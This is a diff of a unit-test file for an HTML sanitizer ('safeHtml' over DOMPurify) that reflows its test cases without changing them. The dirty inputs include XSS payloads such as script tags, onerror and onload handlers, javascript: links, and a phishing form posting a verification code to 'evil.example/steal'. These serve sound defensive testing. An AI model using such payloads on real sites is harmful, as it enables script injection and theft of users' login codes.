@@ -6,20 +6,36 @@ import { safeHtml } from '@/common/safe-html';
 describe('safeHtml', () => {
   it.each([
     ['a script', '<p>a</p><script>window.__hit=1</script>', '<p>a</p>'],
-    ['handlers', '<p onclick="x()">a<img src="https://img.example/a.png" onerror="x()"></p>', '<p>a<img src="https://img.example/a.png"></p>'],
+    [
+      'handlers',
+      '<p onclick="x()">a<img src="https://img.example/a.png" onerror="x()"></p>',
+      '<p>a<img src="https://img.example/a.png"></p>',
+    ],
     ['a script link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
     ['an SVG handler', '<svg><g onload="x()"></g></svg>b', 'b'],
     ['a frame', '<iframe src="https://evil.example/"></iframe>c', 'c'],
     ['a style element, with its rules', '<style>*{color:red!important}</style><p>d</p>', '<p>d</p>'],
     ['inline styles and positioning', '<div style="position:fixed;inset:0;z-index:9999">e</div>', '<div>e</div>'],
-    ['classes and ids that could borrow the app’s own layout', '<div class="van-overlay" id="app">f</div>', '<div>f</div>'],
+    [
+      'classes and ids that could borrow the app’s own layout',
+      '<div class="van-overlay" id="app">f</div>',
+      '<div>f</div>',
+    ],
     [
       'a form that posts off-site, with its controls',
       '<form action="https://evil.example/steal" method="post"><label>请输入收到的验证码</label><input name="code"><select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example/">提交</button></form>',
       '请输入收到的验证码提交',
     ],
-    ['an attribute on a tag it is not for', '<p src="https://img.example/a.png" href="https://x.example/">g</p>', '<p>g</p>'],
-    ['a picture from a data address or another scheme', '<img src="data:image/svg+xml,<svg/>"><img src="ftp://x.example/a.png">h', '<img><img>h'],
+    [
+      'an attribute on a tag it is not for',
+      '<p src="https://img.example/a.png" href="https://x.example/">g</p>',
+      '<p>g</p>',
+    ],
+    [
+      'a picture from a data address or another scheme',
+      '<img src="data:image/svg+xml,<svg/>"><img src="ftp://x.example/a.png">h',
+      '<img><img>h',
+    ],
     ['a protocol-relative link', '<a href="//evil.example/">i</a>', '<a>i</a>'],
   ])('removes %s', (_, dirty, clean) => {
     expect(safeHtml(dirty)).toBe(clean);
@@ -47,8 +63,9 @@ describe('safeHtml', () => {
     vi.doMock('dompurify', () => ({ default: real({} as unknown as Parameters<typeof real>[0]) }));
     try {
       const { safeHtml: bare } = await import('@/common/safe-html');
-      expect(bare('<p>1 < 2 & "ok"</p><img src=x onerror=alert(1)><script>alert(2)</script><a href="javascript:x">链接</a>'))
-        .toBe('1 &lt; 2 &amp; &quot;ok&quot;链接');
+      expect(
+        bare('<p>1 < 2 & "ok"</p><img src=x onerror=alert(1)><script>alert(2)</script><a href="javascript:x">链接</a>'),
+      ).toBe('1 &lt; 2 &amp; &quot;ok&quot;链接');
       expect(bare('<scr<script>ipt>alert(1)</script>')).not.toMatch(/</);
     } finally {
       vi.doUnmock('dompurify');
